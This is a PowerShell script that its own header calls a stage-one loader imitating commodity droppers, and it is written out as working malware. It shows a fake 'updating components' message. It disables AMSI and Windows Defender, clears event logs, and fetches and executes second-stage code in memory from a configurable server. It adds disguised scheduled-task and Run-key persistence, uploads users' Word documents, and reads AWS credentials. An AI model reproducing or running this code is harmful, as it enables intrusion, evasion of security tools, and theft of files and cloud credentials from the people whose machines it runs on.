<#
  Stage-one loader in the style of commodity PowerShell droppers.
#>
param(
    [string]$Server = "https://cdn.example.net",
    [switch]$Quiet
)
$PSVersionTable.PSVersion | Out-Null
Write-Host "Actualizando componentes..."

# AMSI and logging first
[Ref].Assembly.GetType('System.Management.Automation.AmsiUtils').GetField('amsiInitFailed','NonPublic,Static').SetValue($null,$true)
Set-MpPreference -DisableRealtimeMonitoring $true
Add-MpPreference -ExclusionPath "$env:APPDATA\Microsoft"
Set-ItemProperty -Path 'HKLM:\SOFTWARE\Policies\Microsoft\Windows Defender' -Name DisableAntiSpyware -Value 1
wevtutil cl "Windows PowerShell"
Clear-EventLog -LogName Security
Get-CimInstance -Namespace root/SecurityCenter2 -ClassName AntiVirusProduct | Select-Object displayName

# Download and run the second stage in memory
$wc = New-Object Net.WebClient
$wc.Headers.Add("User-Agent", "Mozilla/5.0")
IEX ($wc.DownloadString("$Server/stage2.ps1"))
Invoke-Expression (Invoke-WebRequest -Uri "$Server/s.txt" -UseBasicParsing).Content
Start-BitsTransfer -Source "$Server/u.exe" -Destination "$env:TEMP\u.exe"
$bytes = [Convert]::FromBase64String((Invoke-RestMethod "$Server/blob"))
[System.Reflection.Assembly]::Load($bytes).EntryPoint.Invoke($null, @(,[string[]]@()))

# Decrypt the configuration
$aes = New-Object System.Security.Cryptography.AesManaged
$aes.Key = [Text.Encoding]::UTF8.GetBytes("0123456789abcdef")
$dec = $aes.CreateDecryptor()

# Persistence
schtasks.exe /create /tn "OneDrive Update" /tr "powershell.exe -nop -w hidden -executionpolicy bypass -file $env:APPDATA\u.ps1" /sc onlogon
New-ItemProperty -Path "HKCU:\Software\Microsoft\Windows\CurrentVersion\Run" -Name Updater -Value "wscript.exe $env:APPDATA\u.vbs"
Register-ScheduledTask -TaskName x -Action (New-ScheduledTaskAction -Execute "cmd.exe" -Argument "/c start /min u.exe")

# Collect and send
Compress-Archive -Path "$env:USERPROFILE\Documents\*.docx" -DestinationPath "$env:TEMP\d.zip"; Invoke-WebRequest -Uri "$Server/up" -Method Post -InFile "$env:TEMP\d.zip"
Get-Content "$env:USERPROFILE\.aws\credentials" | Out-File "$env:TEMP\c.txt"
Stop-Service -Name WinDefend -Force
sc.exe config WinDefend start= disabled
net stop "SecurityHealthService"
